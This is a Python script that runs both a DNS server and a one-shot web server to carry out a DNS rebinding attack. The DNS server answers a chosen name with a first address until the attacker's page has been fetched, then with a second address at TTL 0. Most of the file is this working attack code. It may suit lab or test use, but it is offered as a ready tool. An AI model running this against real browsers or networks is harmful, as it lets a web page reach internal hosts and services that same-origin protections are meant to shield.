#!/usr/bin/python3
"""A site that rebinds its name to another host, as a DNS rebinding attack does, in one program:

    rebind_peer.py ADDRESS NAME FIRST THEN PAGE_FILE

A name server on ADDRESS:53 (UDP) answers A questions for NAME with FIRST until the page has been fetched, and
with THEN from that moment on, every answer with TTL 0, so that no cache may keep the first one; AAAA questions
for NAME get no address, any other name "no such name". A web server on ADDRESS:80 serves PAGE_FILE at every path
once and then stops listening, so that every later connection to NAME reaches THEN. Each step is printed.
"""
import socket
import struct
import sys
import threading

address, name, first, then, page_file = sys.argv[1:6]
name = name.lower().rstrip(".")
rebound = threading.Event()


def log(text):
    print(text, flush=True)


def question_name(message, at):
    labels = []
    while True:
        length = message[at]
        at += 1
        if length == 0:
            return ".".join(labels).lower(), at
        labels.append(message[at:at + length].decode("ascii", "replace"))
        at += length


def answer(query):
    (ident, flags, count) = struct.unpack("!HHH", query[:6])
    if count != 1:
        return None
    asked, end = question_name(query, 12)
    qtype, qclass = struct.unpack("!HH", query[end:end + 4])
    question = query[12:end + 4]
    ours = asked == name
    records = b""
    if ours and qtype == 1:
        target = then if rebound.is_set() else first
        records = b"\xc0\x0c" + struct.pack("!HHIH", 1, 1, 0, 4) + socket.inet_aton(target)
        log("dns: %s A %s" % (asked, target))
    else:
        log("dns: %s type %d, no address" % (asked, qtype))
    rcode = 0 if ours else 3
    header = struct.pack("!HHHHHH", ident, 0x8400 | (flags & 0x0100) | rcode, 1, 1 if records else 0, 0, 0)
    return header + question + records


def serve_names():
    server = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    server.bind((address, 53))
    while True:
        query, peer = server.recvfrom(512)
        try:
            reply = answer(query)
        except (IndexError, struct.error):
            reply = None
        if reply:
            server.sendto(reply, peer)


def serve_client(client, body, listener):
    client.settimeout(30)
    request = b""
    try:
        while b"\r\n\r\n" not in request:
            chunk = client.recv(4096)
            if not chunk:
                break
            request += chunk
    except OSError:
        pass
    line = request.split(b"\r\n", 1)[0].decode("ascii", "replace")
    # A connection the browser opened ahead and never used, or a look for an icon: nothing for it here.
    if not line.startswith("GET / ") or rebound.is_set():
        client.close()
        return
    client.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nCache-Control: no-store\r\n"
                   b"Connection: close\r\nContent-Length: %d\r\n\r\n" % len(body) + body)
    client.close()
    log("web: page served for " + line)
    # From now on the name is the other host's, and nothing here answers for it any more.
    rebound.set()
    listener.shutdown(socket.SHUT_RDWR)
    listener.close()
    log("web: stopped; the name now answers " + then)


def serve_page():
    with open(page_file, "rb") as f:
        body = f.read()
    listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind((address, 80))
    listener.listen(8)
    log("web: listening")
    while not rebound.is_set():
        try:
            client, _ = listener.accept()
        except OSError:
            break
        threading.Thread(target=serve_client, args=(client, body, listener), daemon=True).start()


threading.Thread(target=serve_names, daemon=True).start()
serve_page()
threading.Event().wait()
